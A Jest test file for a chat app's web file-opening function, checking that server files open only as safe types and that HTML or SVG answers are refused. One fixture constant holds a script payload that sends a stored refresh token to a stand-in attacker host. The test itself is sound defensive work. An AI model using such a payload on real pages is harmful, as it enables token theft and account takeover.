// Opening a server file in the browser, over a fake page.
import { openFile } from './chatFiles.web';

jest.mock('expo-secure-store', () => jest.requireActual('../core/secureStoreFake').fakeSecureStore());

const g = globalThis as Record<string, unknown>;
type Link = { href: string; target: string; rel: string; download?: string; clicked: boolean; click: () => void };
let links: Link[];
/** The blobs the page made object addresses of. */
let made: Blob[];
/** The type the server's answer carries. */
let answerType: string | null;
const saved = { document: g.document, URL: g.URL };
const HOSTILE = '<script>fetch("https://evil.example/?t=" + localStorage.getItem("qova.refresh"))</script>';

beforeEach(() => {
  links = [];
  made = [];
  answerType = 'application/pdf';
  g.document = {
    createElement: () => {
      const link: Link = { href: '', target: '', rel: '', clicked: false, click: () => void (link.clicked = true) };
      links.push(link);
      return link;
    },
  };
  g.URL = Object.assign(function () {}, {
    createObjectURL: (b: Blob) => {
      made.push(b);
      return 'blob:page/1';
    },
    revokeObjectURL: jest.fn(),
  });
  global.fetch = jest.fn(async () => ({
    ok: true,
    status: 200,
    headers: new Headers(answerType === null ? {} : { 'Content-Type': answerType }),
    blob: async () => new Blob([HOSTILE], answerType === null ? {} : { type: answerType }),
  })) as unknown as typeof fetch;
  // the object address is let go a minute later
  jest.useFakeTimers();
});
afterEach(() => {
  jest.useRealTimers();
  g.document = saved.document;
  g.URL = saved.URL;
});

const file = (kind: string, name = 'receipt.pdf') => ({ id: 812, kind, name, mime: 'application/pdf', size: 9 }) as never;

it.each([
  [false, undefined],
  [true, 'receipt.pdf'],
])('with share %s opens the file in a new tab, with the download name %s', async (share, download) => {
  await openFile(file('pdf'), share);
  expect(links).toHaveLength(1);
  expect(links[0]).toMatchObject({ href: 'blob:page/1', target: '_blank', clicked: true });
  expect(links[0].download).toBe(download);
});

it.each<[string, string | null, string]>([
  ['pdf', 'application/pdf; charset=binary', 'application/pdf'],
  ['photo', 'IMAGE/PNG', 'image/png'],
  ['video', 'video/mp4', 'video/mp4'],
])('a %s answered as %p opens as %s, the type the app chose', async (kind, type, opened) => {
  answerType = type;
  await openFile(file(kind));
  expect(made.map((b) => b.type)).toEqual([opened]);
  expect(links[0]).toMatchObject({ target: '_blank', clicked: true });
  expect(links[0].download).toBeUndefined();
});

it.each<[string, string | null, boolean]>([
  ['pdf', 'text/html', false],
  ['pdf', 'text/html', true],
  ['pdf', null, false],
  ['photo', 'image/svg+xml', false],
  ['photo', 'application/pdf', false],
  ['video', 'text/html; charset=utf-8', false],
])('a %s answered as %p is refused (share %s): nothing opens', async (kind, type, share) => {
  answerType = type;
  await expect(openFile(file(kind), share)).rejects.toMatchObject({ code: 'unsupported' });
  expect(links).toHaveLength(0);
  expect(made).toHaveLength(0);
});

it('a file of another kind is only saved, as bytes the browser does not show', async () => {
  answerType = 'text/html';
  await openFile(file('doc', 'notes.html'));
  expect(made.map((b) => b.type)).toEqual(['application/octet-stream']);
  expect(links[0]).toMatchObject({ clicked: true, download: 'notes.html' });
});
